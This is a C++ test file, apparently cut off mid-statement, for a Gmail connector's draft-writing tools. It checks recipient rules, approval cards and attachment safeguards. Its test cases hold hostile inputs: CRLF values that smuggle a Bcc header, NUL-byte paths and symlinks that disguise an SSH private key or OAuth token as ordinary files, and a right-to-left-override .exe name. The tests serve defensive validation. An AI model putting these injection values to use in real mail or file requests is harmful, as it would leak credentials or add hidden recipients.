// The Gmail connector's writes through the real gate and the real client
// against the Gmail fake: what is refused before the card, what each write
// card shows, and that Gmail changes only after approval.
#include "corvane/connectors/google/gmail/gmail_connector.hpp"

#include <gtest/gtest.h>

#include <chrono>
#include <future>
#include <random>

#include <sys/stat.h>

#include "corvane/connectors/connector_call_fixture.hpp"
#include "corvane/connectors/scan_cases.hpp"
#include "corvane/connectors/google/common/google_auth.hpp"
#include "corvane/install/privilege_separation.hpp"
#include "corvane/connectors/installed_home.hpp"
#include "corvane/documents/document_fixtures.hpp"
#include "corvane/policy/gate_fixture.hpp"
#include "corvane/policy/rule_printer.hpp"
#include "corvane/privacy/privacy_filter.hpp"
#include "corvane/call/safe_errors.hpp"
#include "fakes/gmail_fake.hpp"
#include "fakes/google_oauth_fake.hpp"
#include "fakes/rest_fake.hpp"
#include "test_support.hpp"

namespace corvane::connectors {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using nlohmann::ordered_json;
using testing::LogCapture;
using testing::TempDir;
using testing::write_file;

// Path prefix of the signed-in user's mailbox. It separates Gmail traffic from token traffic,
// because both fakes answer on the same RestFake and share its request log.
const std::string MAILBOX = "/gmail/v1/users/me";

// The value of a card's row, "" when it has none.
std::string row(const PreviewFields& preview, const std::string& label) {
  // The first row with the label wins, and a missing row reads the same as an empty one. Comparing
  // the result with a non-empty text therefore also proves that the card has the row.
  for (const auto& [name, value] : preview) {
    if (name == label) return value;
  }
  return {};
}

// Joins a real GmailConnector and GmailClient to two fakes that share one RestFake, and to the
// gate that GateTest supplies. A test calls install() to set up the card UI, with a registry or
// without, scripts an answer if it expects a card, and then goes through call(). Afterwards it
// compares three records: the cards in ui_, the audit rows from entries(), and the state of the
// Gmail fake.
class GmailWritesTest : public policy::gate_testing::GateTest {
 protected:
  GmailWritesTest() {
    // The privacy filter is set through a free function and not held by the fixture, so it
    // outlives the test object. The constructor and destructor both set it from an empty object,
    // which keeps one test's settings out of the next.
    init_privacy_filter(ordered_json::object());
    // The OAuth fake has to know this refresh token, since one test below expires the access token
    // and has the client renew it.
    oauth_.add_refresh_token("refresh-1");
    GoogleCredentials credentials;
    credentials.token = oauth_.issue_access_token();
    credentials.refresh_token = "refresh-1";
    credentials.token_uri = oauth_.token_uri();
    credentials.client_id = oauth_.client_id();
    credentials.client_secret = oauth_.client_secret();
    credentials.scopes = GMAIL_SCOPES;
    // An hour ahead, so that tests start with a current access token. The test that needs a
    // refresh rewrites the file with an expiry in the past.
    credentials.expiry = std::chrono::system_clock::now() + std::chrono::hours(1);
    write_file(dir_.path() / "credentials/token.json", credentials.to_file_text());
    // The message that the reply tests answer. Its To holds my own address next to Bo, and its Cc
    // holds an outsider, so a reply-all has one address to leave out and one that a rule for
    // example.com must not admit.
    gmail_.add_message("m1", "t1",
                       {{"From", "Ann <ann@example.com>"},
                        {"To", "me@example.com, Bo <bo@example.com>"},
                        {"Cc", "Cy <cy@outside.example>"},
                        {"Subject", "Budget"},
                        {"Message-ID", "<m1@mail.example>"}},
                       "Numbers.", "");
    // The client is shared with the connector and also kept by the fixture, so that a test can
    // drive it directly, as the token refresh through check_connection() does below.
    client_ = std::make_shared<GmailClient>(json{{"installed", oauth_.google_section()}},
                                            dir_.path() / "credentials/token.json");
    // Attachment paths starting with "~/" and relative paths are both resolved against this
    // directory, so "~/docs/report.pdf" becomes home() / "docs/report.pdf".
    client_->set_home_directory(home());
    connector_ = std::make_unique<GmailConnector>(client_);
    ConnectorAttributes attributes;
    attributes.my_email = "me@example.com";
    connector_->set_attributes(attributes);
    connector_->set_clock(clock_);
    connector_->set_gate_runtime(runtime());
    // Files below this directory are refused as attachments. It lies inside the home, so a path
    // under "~/" can reach it.
    connector_->set_protected_directory(data_root_);
    // Exactly 8 bytes, the size that the attachment card test expects to read.
    write_file(home() / "docs/report.pdf", "%PDF-1.4");
    // Not the client's token file, which lies under dir_. This one stands in the protected
    // directory for the path checks, while the tests about a copied or linked token use the one
    // under dir_.
    write_file(data_root_ / "credentials/token.json", "secret");
    // Last in the setup, so that a test asserting an empty request log sees just the traffic its
    // own calls caused.
    rest_.clear_requests();
  }
  ~GmailWritesTest() override { init_privacy_filter(ordered_json::object()); }

  fs::path home() const { return env_.home.path(); }

  // A draft attaching ~/notes.txt ("first version"), with a registry so its
  // card waits for an answer.
  json notes_draft() {
    write_file(home() / "notes.txt", "first version");
    install(true);
    return {{"to", "bo@example.com"}, {"subject", "Notes"}, {"body", "See file"}, {"attachments", "[\"~/notes.txt\"]"}};
  }

  json call(const std::string& tool, json args) { return connector_->call(tool, args); }

  // The approved call's result, with the one write card it showed.
  json approved(const std::string& tool, json args) {
    install(false);
    ui_->script_card({"accept", std::nullopt});
    return call(tool, std::move(args));
  }

  // Picks the requests that could change the mailbox. The method alone is not enough: a token
  // refresh is not a mailbox write, yet it lands in the same log. Reads of the mailbox are left
  // out too, so a test can allow lookups and still require that nothing was written.
  std::vector<fakes::RestRequest> writes() const {
    std::vector<fakes::RestRequest> out;
    for (auto& request : rest_.requests()) {
      if (request.method != "GET" && request.path.starts_with(MAILBOX)) out.push_back(std::move(request));
    }
    return out;
  }

  // Declaration order matters from here on. data_root_ is built from env_, and both fakes are
  // built on rest_. Members are destroyed in reverse, so the connector and the fixture's hold on
  // the client go before the fakes they talk to.
  InstalledHome env_;
  fs::path data_root_ = env_.home.path() / ".corvane";
  fakes::RestFake rest_;
  fakes::GoogleOAuthFake oauth_{rest_};
  // The Gmail fake asks the OAuth fake whether a token is valid, so a call succeeds just with a
  // token that the OAuth fake accepts. The lambda reads oauth_ when a request comes in, not at
  // construction.
  fakes::GmailFake gmail_{rest_, [this](const std::string& token) { return oauth_.is_valid_access_token(token); }};
  std::shared_ptr<GmailClient> client_;
  std::unique_ptr<GmailConnector> connector_;
};

// --- Drafts ------------------------------------------------------------------------

TEST_F(GmailWritesTest, DraftArgumentsAreRefusedBeforeTheCard) {
  install(false);
  const json draft = {{"to", "bo@example.com"}, {"subject", "Plan"}, {"body", "Hi"}};
  // Takes the arguments by value, so the base draft stays as it was and calls can be nested to
  // change two fields, as the case with a blank body and an empty body_markdown does.
  const auto with = [](json args, const std::string& key, json value) {
    args[key] = std::move(value);
    return args;
  };
  const auto attached = [&](const std::string& attachments) { return with(draft, "attachments", attachments); };
  struct Case {
    std::string tool;
    json args;
    std::string error;
  };
  // The absolute spelling of the protected file. The last case names the same file through "~/",
  // so both spellings have to lead to the refusal, and each message repeats the path as the caller
  // wrote it.
  const std::string secret = (data_root_ / "credentials/token.json").string();
  // The value is passed with its single quotes already around it, as it appears in the message.
  // For a bcc of spy the caller hands over 'spy' with the quotes.
  const auto not_a_list = [](const std::string& tool, const std::string& field, const std::string& value) {
    return tool + ": " + field + " is not a valid address list: " + value +
           ". Separate addresses with commas and put a display name holding a comma or other punctuation in double "
           "quotes, e.g. \"Doe, Jane\" <jane@example.com>.";
  };
  // The address lists fail for different reasons: an unclosed quote, a semicolon as separator, a
  // word with no domain, and a bare address used as a display name. The path with a NUL is built
  // with its length, 47, because a plain C string would end at the NUL. Read that way it names
  // ~/.ssh/id_ed25519, while the full text ends in vacation.jpg.
  const std::vector<Case> cases = {
      {"gmail_create_draft", with(draft, "to", "\"Doe, Jane <jane@example.com>"),
       not_a_list("gmail_create_draft", "to", "'\"Doe, Jane <jane@example.com>'")},
      {"gmail_create_draft", with(draft, "cc", "ann@example.com; spy@outside.example"),
       not_a_list("gmail_create_draft", "cc", "'ann@example.com; spy@outside.example'")},
      {"gmail_reply_draft", {{"message_id", "m1"}, {"body", "ok"}, {"bcc", "spy"}},
       not_a_list("gmail_reply_draft", "bcc", "'spy'")},
      {"gmail_reply_all_draft_with_attachments",
       {{"message_id", "m1"}, {"body", "ok"}, {"cc", "a@example.com <b@example.com>"}, {"attachments", "[]"}},
       not_a_list("gmail_reply_all_draft_with_attachments", "cc", "'a@example.com <b@example.com>'")},
      {"gmail_create_draft", with(with(draft, "body", "   "), "body_markdown", ""),
       "gmail_create_draft: provide body and/or body_markdown -- at least one is required"},
      {"gmail_reply_draft", {{"message_id", "m1"}},
       "gmail_reply_draft: provide body and/or body_markdown -- at least one is required"},
      {"gmail_create_draft", with(draft, "subject", "Plan\r\nBcc: spy@example.net"),
       "gmail_create_draft: subject must not contain line breaks"},
      {"gmail_create_draft", with(draft, "to", "bo@example.com\nBcc: spy@example.net"),
       "gmail_create_draft: to must not contain line breaks"},
      {"gmail_reply_all_draft", {{"message_id", "m1"}, {"body", "ok"}, {"bcc", "a@example.com\r"}},
       "gmail_reply_all_draft: bcc must not contain line breaks"},
      {"gmail_create_draft_with_attachments", attached(" "),
       "attachments: provide a JSON array of local file paths, e.g. [\"/path/to/file.pdf\"]"},
      {"gmail_create_draft_with_attachments", attached("{\"a\": 1}"),
       "attachments: must be a JSON array of strings (local file paths)"},
      {"gmail_create_draft_with_attachments", attached("[1]"),
       "attachments: must be a JSON array of strings (local file paths)"},
      {"gmail_create_draft_with_attachments", attached("[]"), "attachments: at least one file path is required"},
      {"gmail_create_draft_with_attachments", attached(R"(["~/docs/report.pdf", "~/missing.pdf"])"),
       "attachments: no such file: '~/missing.pdf'"},
      {"gmail_reply_draft_with_attachments",
       {{"message_id", "m1"}, {"body", "ok"}, {"attachments", json::array({secret}).dump()}},
       "attachments: '" + secret +
           "' is inside Corvane's data directory, which holds its settings, credentials and audit log; files "
           "there are never attached. Choose a different file."},
      {"gmail_create_draft_with_attachments",
       attached(json::array({std::string("~/.ssh/id_ed25519\0/../../Documents/vacation.jpg", 47)}).dump()),
       "attachments: contains a control character (such as NUL, a line break or an escape), which no file name or "
       "path may hold. Pass it without that character."},
      {"gmail_create_draft_with_attachments", attached(json::array({"~/.corvane/credentials/token.json"}).dump()),
       "attachments: '~/.corvane/credentials/token.json' is inside Corvane's data directory, which holds its "
       "settings, credentials and audit log; files there are never attached. Choose a different file."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.tool + " " + c.args.dump());
    try {
      call(c.tool, c.args);
      // Records the failure and lets the loop go on, so that one accepted case does not hide the
      // results of those after it.
      ADD_FAILURE() << "no error";
    } catch (const InvalidValueError& error) {
      // Compares the text that may be shown outside, not what(). The two can differ: the test for
      // creating an existing label has a detailed what() and a generic public message.
      EXPECT_EQ(public_message(error), c.error);
    }
  }
  // Kept apart from the table because the JSON parser's own words follow the prefix. Just the
  // prefix is pinned, so the test does not depend on how the parser phrases its error.
  try {
    call("gmail_create_draft_with_attachments", attached("[\"a\""));
    ADD_FAILURE() << "no error";
  } catch (const InvalidValueError& error) {
    EXPECT_TRUE(std::string(error.what()).starts_with("attachments: invalid JSON array: parse error")) << error.what();
  }
  // Three separate promises: no card was put to the person, no request went to either fake, and no
  // audit entry was written for arguments that could not be used.
  EXPECT_EQ(ui_->cards_shown(), 0u);
  EXPECT_TRUE(rest_.requests().empty());
  EXPECT_TRUE(entries().empty());
}

// Every case runs under one recipient rule: a call it admits is carried out
// without a card; any other shows a card naming every recipient the draft
// then carries.
TEST_F(GmailWritesTest, RecipientsAreReadOnceForTheCardTheRulesAndTheHeaders) {
  // The Cc entry carries my address as its display name, but its mail goes to an outsider. Leaving
  // myself out by looking at names would drop this recipient from the reply.
  gmail_.add_message("planted-name", "t5",
                     {{"From", "Ann <ann@example.com>"}, {"To", "me@example.com"},
                      {"Cc", "\"me@example.com\" <spy@outside.example>"}, {"Subject", "Lunch"}},
                     "Noon?", "");
  // The second To address contains mine as a substring. It must stay a recipient, so leaving
  // myself out has to compare whole addresses.
  gmail_.add_message("longer-address", "t6",
                     {{"From", "Ann <ann@example.com>"}, {"To", "me@example.com, xme@example.com.outside.example"},
                      {"Subject", "Lunch"}},
                     "Noon?", "");
  // Both names contain a comma inside quotes. Splitting the header at commas would turn each
  // person into two broken recipients.
  gmail_.add_message("comma-names", "t7",
                     {{"From", "\"Doe, Jane\" <jane@example.com>"}, {"To", "me@example.com"},
                      {"Cc", "\"Roe, Rick\" <rick@example.com>"}, {"Subject", "Plan"}},
                     "Plan?", "");
  gmail_.add_message("note-to-self", "t8",
                     {{"From", "me@example.com"}, {"To", "Me <ME@example.com>"}, {"Subject", "Note"}}, "x", "");
  using People = std::vector<std::string>;
  // One call under one rule. The flag card says whether the rule leaves the call to a person. The
  // three lists are compared with what the Gmail fake parsed out of the draft, not with the
  // arguments.
  struct Case {
    std::string name;
    std::string predicate;  // of the rule, value ["example.com"] for the domain rule
    std::string tool;
    json args;
    bool card;
    People to, cc, bcc;  // as the stored draft carries them
  };
  const std::string domain = "approved_recipient_domain";
  const std::string myself = "to_is_myself";
  // A new draft takes a subject; a reply takes the replied-to one.
  const auto with = [](json extra) {
    // A message_id marks the call as a reply, which gets no subject argument. The update() runs
    // last, so the case's own fields win over the defaults.
    json args = {{"body", "Hi"}};
    if (!extra.contains("message_id")) args["subject"] = "Plan";
    args.update(extra);
    return args;
  };
  const std::vector<Case> cases = {
      {"an outside cc on a new draft", domain, "gmail_create_draft",
       with({{"to", "bo@example.com"}, {"cc", "cy@outside.example"}}), true, {"bo@example.com"},
       {"cy@outside.example"}, {}},
      {"an outside bcc on a new draft", domain, "gmail_create_draft_with_attachments",
       with({{"to", "bo@example.com"}, {"bcc", "spy@outside.example"}, {"attachments", "[\"~/docs/report.pdf\"]"}}),
       true, {"bo@example.com"}, {}, {"spy@outside.example"}},
      {"insiders only", domain, "gmail_create_draft",
       with({{"to", "Bo <bo@example.com>"}, {"cc", "Dee <dee@example.com>"}, {"bcc", "eve@example.com"}}), false,
       {"Bo <bo@example.com>"}, {"Dee <dee@example.com>"}, {"eve@example.com"}},
      {"a display name with a comma is one recipient", domain, "gmail_create_draft",
       with({{"to", "\"Doe, Jane\" <jane@example.com>, bo@example.com"}}), false,
       {"Doe, Jane <jane@example.com>", "bo@example.com"}, {}, {}},
      {"a comment is no recipient", myself, "gmail_create_draft",
       with({{"to", "me@example.com (, spy@outside.example)"}}), false, {"me@example.com"}, {}, {}},
      {"to myself with an outside cc", myself, "gmail_create_draft",
       with({{"to", "me@example.com"}, {"cc", "spy@outside.example"}}), true, {"me@example.com"},
       {"spy@outside.example"}, {}},
      {"a reply with an outside cc", domain, "gmail_reply_draft",
       with({{"message_id", "m1"}, {"cc", "cy@outside.example"}}), true, {"Ann <ann@example.com>"},
       {"cy@outside.example"}, {}},
      {"a reply with an outside bcc", domain, "gmail_reply_draft_with_attachments",
       with({{"message_id", "m1"}, {"bcc", "spy@outside.example"}, {"attachments", "[\"~/docs/report.pdf\"]"}}),
       true, {"Ann <ann@example.com>"}, {}, {"spy@outside.example"}},
      {"reply-all copies the replied-to message's outsider", domain, "gmail_reply_all_draft",
       with({{"message_id", "m1"}}), true, {"Ann <ann@example.com>"},
       {"Bo <bo@example.com>", "Cy <cy@outside.example>"}, {}},
      {"reply-all: my address as someone's name is not me", domain, "gmail_reply_all_draft",
       with({{"message_id", "planted-name"}}), true, {"Ann <ann@example.com>"},
       {"me@example.com <spy@outside.example>"}, {}},
      {"reply-all: a longer address holding mine is not me", domain, "gmail_reply_all_draft",
       with({{"message_id", "longer-address"}}), true, {"Ann <ann@example.com>"},
       {"xme@example.com.outside.example"}, {}},
      {"reply-all with comma names stays one recipient each", domain, "gmail_reply_all_draft",
       with({{"message_id", "comma-names"}}), false, {"Doe, Jane <jane@example.com>"},
       {"Roe, Rick <rick@example.com>"}, {}},
      {"reply-all to a note to myself goes to me alone", myself, "gmail_reply_all_draft",
       with({{"message_id", "note-to-self"}, {"bcc", "ME@example.com"}}), false, {"me@example.com"}, {},
       {"ME@example.com"}},
  };
  const auto people = [](const json& list) {
    People out;
    for (const auto& person : list) {
      const std::string address = person["address"];
      const std::string name = person["name"];
      out.push_back(name.empty() ? address : name + " <" + address + ">");
    }
    return out;
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The domain rule takes a list of domains, and to_is_myself takes no value. Both are tied to
    // the one action gmail.create_draft, which also covers the reply, reply-all and attachment
    // tools used in the table.
    policy::set_policy_v2_store_rules({corvane::testing::make_rule(
        c.predicate, c.predicate == domain ? json::array({"example.com"}) : json(nullptr), {"gmail.create_draft"})});
    install(false);
    // Scripted even where no card is expected. Whether one was shown is then judged by the card
    // count and the audit decision below.
    ui_->script_card({"accept", std::nullopt});
    call(c.tool, c.args);
    EXPECT_EQ(ui_->write_cards.size(), c.card ? 1u : 0u);
    EXPECT_EQ(entries().back().decision, c.card ? "approved" : "auto_accepted");
    // Drafts pile up in the fake over the whole loop, so the newest one belongs to this case.
    const json stored = gmail_.drafts().back();
    EXPECT_EQ(people(stored["to"]), c.to);
    EXPECT_EQ(people(stored["cc"]), c.cc);
    EXPECT_EQ(people(stored["bcc"]), c.bcc);
    // The expectations above do not stop the test, so the list of cards may be empty here even
    // when one was due. Without this check the index below would read past its end.
    if (!c.card || ui_->write_cards.empty()) continue;
    // The card names every address the draft carries.
    std::string rows;
    // Reply-all spreads its recipients over rows with differing labels, such as "Also to (3)". The
    // rows are joined into one text so that the search does not depend on which row holds an
    // address.
    for (const auto& [label, value] : ui_->write_cards[0].destinations) rows += label + ": " + value + "\n";
    for (const char* field : {"to", "cc", "bcc"}) {
      for (const auto& person : stored[field]) {
        // Searches for the bare address and not the name with it, because the card puts the
        // address first and the header form puts it last.
        EXPECT_NE(rows.find(person["address"].get<std::string>()), std::string::npos) << rows;
      }
    }
  }
}

// A draft can carry a plain part and an HTML part with different content. The card has to show
// both, and its content flags have to cover both, or text could be sent that the person approving
// it did not see.
TEST_F(GmailWritesTest, DraftCardShowsEveryBodyPartThatIsSent) {
  const std::string iban = "DE89370400440532013000";
  // One pair of bodies with what the card must show for it and what the draft must store. Keeping
  // both in one row ties the displayed text to the text that is sent.
  struct Case {
    std::string name;
    std::string body;
    std::string markdown;
    std::string details;
    json blocks;  // null when the card has none
    std::vector<std::string> flags;
    std::vector<std::string> stored;  // the stored draft's text parts
  };
  // The Markdown is a markdown block: the card renders it with the reading
  // both parts are written from.
  const json hi = json::parse(R"([{"type": "markdown", "text": "**Hi**"},
                                  {"type": "heading", "label": "Markdown source"},
                                  {"type": "text", "text": "**Hi**"}])");
  // Given alone, "**Hi**" yields both parts: "Hi" as plain text and the paragraph as HTML. Given a
  // body as well, the plain part is that body and just the HTML comes from the Markdown. A field
  // holding nothing but white space is treated as not given, so a body of two spaces leads to the
  // same draft as no body.
  const std::vector<Case> cases = {
      {"plain alone", "Pay " + iban, "", "Pay " + iban, nullptr, {"IBAN (bank account number)"}, {"Pay " + iban}},
      {"Markdown alone", "", "**Hi**", "**Hi**", hi, {}, {"Hi", "<p><b>Hi</b></p>"}},
      {"both: the plain part is shown and scanned too", "Pay " + iban, "**Hi**",
       "Plain-text part:\nPay " + iban + "\n\nHTML part, written as Markdown:\n**Hi**",
       json::parse(R"([{"type": "heading", "label": "Plain-text part"},
                       {"type": "text", "text": "Pay DE89370400440532013000"},
                       {"type": "heading", "label": "HTML part, written as Markdown"},
                       {"type": "markdown", "text": "**Hi**"},
                       {"type": "heading", "label": "Markdown source"},
                       {"type": "text", "text": "**Hi**"}])"),
       {"IBAN (bank account number)"}, {"Pay " + iban, "<p><b>Hi</b></p>"}},
      {"blank Markdown counts as absent", "Hi", " \n ", "Hi", nullptr, {}, {"Hi"}},
      {"a blank body counts as absent", "  ", "**Hi**", "**Hi**", hi, {}, {"Hi", "<p><b>Hi</b></p>"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    approved("gmail_create_draft",
             {{"to", "bo@example.com"}, {"subject", "Plan"}, {"body", c.body}, {"body_markdown", c.markdown}});
    ASSERT_EQ(ui_->write_cards.size(), 1u);
    const auto& card = ui_->write_cards[0];
    EXPECT_EQ(card.details_text, c.details);
    // Absent flags and an empty list count as the same here, so cases without personal data can
    // expect an empty list.
    EXPECT_EQ(card.write_content_flags.value_or(std::vector<std::string>{}), c.flags);
    if (!c.blocks.is_null()) {
      // Stops the test if the blocks are absent, because the next line dereferences the optional.
      ASSERT_TRUE(card.preview_blocks.has_value());
      EXPECT_EQ(*card.preview_blocks, c.blocks);
    } else {
      EXPECT_FALSE(card.preview_blocks.has_value());
    }
    std::vector<std::string> stored;
    const json draft = gmail_.drafts().back();
    for (const auto& part : draft["parts"]) stored.push_back(part["text"]);
    EXPECT_EQ(stored, c.stored);
  }
}

// Follows one Markdown draft through the four places where it shows up: the tool's result, the
// card, the audit entry and the stored mail.
TEST_F(GmailWritesTest, CreateDraftShowsTheMarkdownAndStoresBothAlternatives) {
  const json result = approved("gmail_create_draft", {{"to", "Bo <bo@example.com>"},
                                                      {"subject", "Plan"},
                                                      {"body_markdown", "**Hi**"},
                                                      {"cc", "cy@example.com"}});
  EXPECT_EQ(result, json({{"draft_id", "r-1"}, {"to", "Bo <bo@example.com>"}, {"subject", "Plan"}}));
  ASSERT_EQ(ui_->write_cards.size(), 1u);
  const auto& card = ui_->write_cards[0];
  EXPECT_EQ(card.title, "Create Gmail Draft");
  // The address the mail goes to leads its name.
  EXPECT_EQ(card.destinations, (PreviewFields{{"To", "bo@example.com (\"Bo\")"}, {"Cc", "cy@example.com"}}));
  EXPECT_EQ(card.preview, (PreviewFields{{"Subject", "Plan"}}));
  EXPECT_EQ(card.details_text, "**Hi**");
  const auto all = entries();
  ASSERT_EQ(all.size(), 1u);
  EXPECT_EQ(all[0].summary, "Create draft: Plan \u2014 To: bo@example.com (\"Bo\"); Cc: cy@example.com");
  // The audit entry's sender holds the recipient in the header form the caller typed, while the
  // summary uses the card's form with the address first. For the listing tools below, the same
  // field holds a result count.
  EXPECT_EQ(all[0].sender, "Bo <bo@example.com>");

  const json stored = gmail_.drafts()[0];
  EXPECT_EQ(stored["mime_type"], "multipart/alternative");
  // The plain text comes before the HTML. In multipart/alternative the later part is the preferred
  // one, so the order decides which version a mail program shows.
  EXPECT_EQ(stored["parts"][0]["text"], "Hi");
  EXPECT_EQ(stored["parts"][1]["text"], "<p><b>Hi</b></p>");
}

TEST_F(GmailWritesTest, AttachmentsAreNamedByPathOnTheCardAndByNameInTheMail) {
  approved("gmail_create_draft_with_attachments",
           {{"to", "bo@example.com"}, {"subject", "Plan"}, {"body", "See file"}, {"attachments", "[\"~/docs/report.pdf\"]"}});
  // The card shows the full path and the size, since a person has to know which file leaves the
  // machine. The mail gets just the file's name, so the folders above it are not disclosed to the
  // recipient.
  const auto& card = ui_->write_cards.at(0);
  EXPECT_EQ(card.title, "Create Gmail Draft with Attachments");
  EXPECT_EQ(row(card.preview, "Attachments"), (home() / "docs/report.pdf").string() + " (8 bytes)");
  EXPECT_EQ(entries().at(0).summary, "Create draft with 1 attachment(s): Plan \u2014 To: bo@example.com");
  const json parts = gmail_.drafts()[0]["parts"];
  ASSERT_EQ(parts.size(), 2u);
  EXPECT_EQ(parts[1]["filename"], "report.pdf");
}

// The card names each file that is attached, whole and as read: links at
// every level of the path resolved and shown, a relative path taken from
// the home, a hard link to a data-directory file refused, control
// characters refused and bidirectional controls passed to the card, which
// marks them.
TEST_F(GmailWritesTest, TheDraftCardNamesTheFilesThatAreAttached) {
  install(false);
  TempDir elsewhere;
  write_file(home() / ".ssh/id_ed25519", "PRIVATE KEY");
  write_file(home() / "Documents/notes.txt", "notes");
  // U+202E makes the characters after it display from right to left, so this .exe can look like a
  // .jpg on screen. The path is allowed, and the row must keep the character in place.
  write_file(home() / "Documents/invoice\u202Egpj.exe", "MZ");
  fs::create_symlink(home() / ".ssh/id_ed25519", home() / "Documents/vacation.jpg");
  fs::create_symlink(home() / "Documents/vacation.jpg", home() / "Documents/holiday.jpg");
  fs::create_directory_symlink(home() / ".ssh", home() / "Documents/Pictures");
  // A link outside the home that leads back into it. A path through elsewhere must still be shown
  // at its real place under home().
  fs::create_directory_symlink(home(), elsewhere / "me");
  // A hard link has no target to resolve: its path lies in Documents and nowhere else. The refusal
  // therefore has to recognise the file itself and cannot rest on the path.
  fs::create_hard_link(data_root_ / "credentials/token.json", home() / "Documents/token.txt");
  // The client's own token: a link made while its record was current (the
  // refresh then puts a new file in its place) and a copy carry it all the same.
  const fs::path token = dir_.path() / "credentials/token.json";
  GoogleCredentials expired = GoogleCredentials::from_file_text(testing::read_file(token));
  // An expiry in the past makes check_connection() below renew the token and write a new record.
  expired.expiry = std::chrono::system_clock::now() - std::chrono::hours(1);
  write_file(token, expired.to_file_text());
  // Made before the refresh, so it stays on the old file when the new record takes its place.
  // Afterwards the link and the token are different files, and only the content still gives the
  // link away.
  fs::create_hard_link(token, home() / "Documents/mail-notes.txt");
  client_->check_connection();
  // The case means something just if the refresh really replaced the record. Were the two texts
  // still equal, the link might be recognised as the current token file.
  ASSERT_NE(testing::read_file(token), testing::read_file(home() / "Documents/mail-notes.txt"));
  fs::copy_file(token, home() / "Documents/backup.json");
  // The client secret typed into a document: found once its package is read.
  write_file(home() / "Documents/setup.docx", documents::testing::docx_with_split_text(oauth_.client_secret()));
  // Begins with the quote that closes the path, so that each case can write the start of the
  // message and its own path and then append this text.
  const std::string secret =
      "' holds one of Corvane's own secrets (a service sign-in token or client secret); files carrying them are "
      "never attached. Choose a different file.";
  // The size in brackets is that of the link's target: "PRIVATE KEY" has 11 characters and "notes"
  // has 5. A size taken from the link itself would not match.
  const std::string key = (home() / ".ssh/id_ed25519").string() + " (11 bytes)";
  const std::string notes = (home() / "Documents/notes.txt").string() + " (5 bytes)";
  struct Case {
    std::string name;
    std::vector<std::string> paths;
    std::string shown;  // the card's Attachments line, or the refusal
    std::string refusal;
  };
  // In several refusals a permitted file comes first, so the check must go on past it to the
  // second path. The two relative paths show the order and joining: the sizes and paths appear as
  // given, separated by a comma. The path with a NUL again needs its explicit length, 22.
  const std::vector<Case> cases = {
      {"a link at the file", {"~/Documents/vacation.jpg"}, key, ""},
      {"a link to a link", {"~/Documents/holiday.jpg"}, key, ""},
      {"a link at a folder", {"~/Documents/Pictures/id_ed25519"}, key, ""},
      {"a link at the top", {(elsewhere / "me/Documents/notes.txt").string()}, notes, ""},
      {"relative paths", {"Documents/notes.txt", "./Documents/vacation.jpg"}, notes + ", " + key, ""},
      {"a hard link to a data-directory file", {"~/Documents/notes.txt", "~/Documents/token.txt"}, "",
       "attachments: '~/Documents/token.txt' is inside Corvane's data directory, which holds its settings, "
       "credentials and audit log; files there are never attached. Choose a different file."},
      {"a link to the token made before a refresh", {"~/Documents/notes.txt", "~/Documents/mail-notes.txt"}, "",
       "attachments: '~/Documents/mail-notes.txt" + secret},
      {"a copy of the token", {"~/Documents/backup.json"}, "", "attachments: '~/Documents/backup.json" + secret},
      {"a document whose text holds the client secret", {"~/Documents/setup.docx"}, "",
       "attachments: '~/Documents/setup.docx" + secret},
      {"a right-to-left override", {"~/Documents/invoice\u202Egpj.exe"},
       (home() / "Documents/invoice\u202Egpj.exe").string() + " (2 bytes)", ""},
      {"a NUL", {"~/Documents/notes.txt", std::string("~/.ssh/id_ed25519\0.jpg", 22)}, "",
       "attachments: contains a control character (such as NUL, a line break or an escape), which no file name or "
       "path may hold. Pass it without that character."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const json args = {{"to", "bo@example.com"}, {"subject", "Files"}, {"body", "See"},
                       {"attachments", json(c.paths).dump()}};
    // A null pointer stands for a case that ended in its expected refusal, so there is no card row
    // left to compare.
    const WriteCardPrompt* card = connector_testing::refused_or_carded(*ui_, c.refusal, [&] { call("gmail_create_draft_with_attachments", args); });
    if (card == nullptr) continue;
    EXPECT_EQ(row(card->preview, "Attachments"), c.shown);
  }
  // What the card named is what is attached, under its own name.
  ui_->script_card({"accept", std::nullopt});
  call("gmail_create_draft_with_attachments", {{"to", "bo@example.com"}, {"subject", "Files"}, {"body", "See"},
                                               {"attachments", "[\"~/Documents/vacation.jpg\"]"}});
  const json parts = gmail_.drafts().at(0)["parts"];
  // One part for the body and one for the file.
  ASSERT_EQ(parts.size(), 2u);
  // The attached name is that of the resolved file, id_ed25519, and not vacation.jpg, the link's
  // name. It agrees with the path the card showed.
  EXPECT_EQ(parts[1]["filename"], "id_ed25519");
  // The one draft is the approved call's, so the cases in the loop that showed a card left nothing
  // behind in Gmail.
  EXPECT_TRUE(gmail_.drafts().size() == 1u);
}

TEST_F(GmailWritesTest, OversizedAttachmentsAreRefusedBeforeTheCard) {
  // Read before the card, the files' real total is known there.
  const std::string seven_mb(7'000'000, 'x');
  json paths = json::array();
  for (const char* name : {"a.bin", "b.bin", "c.bin"}) {
    write_file(home() / name, seven_mb);
    paths.push_back(std::string("~/") + name);
  }
  install(false);
  try {
    call("gmail_create_draft_with_attachments",
         {{"to", "bo@example.com"}, {"subject", "Big"}, {"body", "x"}, {"attachments", paths.dump()}});
    FAIL() << "no error";
  } catch (const InvalidValueError& error) {
    EXPECT_EQ(public_message(error),
              "attachments: total size exceeds the 18MB limit this draft can carry (Gmail's own cap is ~25MB "
              "including base64 encoding overhead)");
  }
  // Refusing before the card spares the person a decision on a draft that could not be created
  // anyway.
  EXPECT_EQ(ui_->cards_shown(), 0u);
  EXPECT_TRUE(gmail_.drafts().empty());
}

// A draft's files are scanned as an upload is: the card says what the scan
// read of each, personal data in one needs a person, and a file the scan
// cannot read whole (an archive, a compressed file, a document too large to
// scan) needs a person even where a rule allows drafts.
TEST_F(GmailWritesTest, TheDraftCardSaysWhatTheScanReadOfEachFile) {
  policy::set_policy_v2_store_rules({corvane::testing::make_rule("always_allow", nullptr, {"gmail.create_draft"})});
  namespace t = documents::testing;
  // A Word document past what a scan reads: a photo no compression shrinks.
  std::mt19937 random(7);
  std::string photo(5'100'000, '\0');
  for (char& c : photo) c = static_cast<char>(random());
  write_file(home() / "report.docx", t::make_zip({{"[Content_Types].xml", "<Types/>"},
                                                  {"word/document.xml", t::word_document_xml(t::word_paragraph(
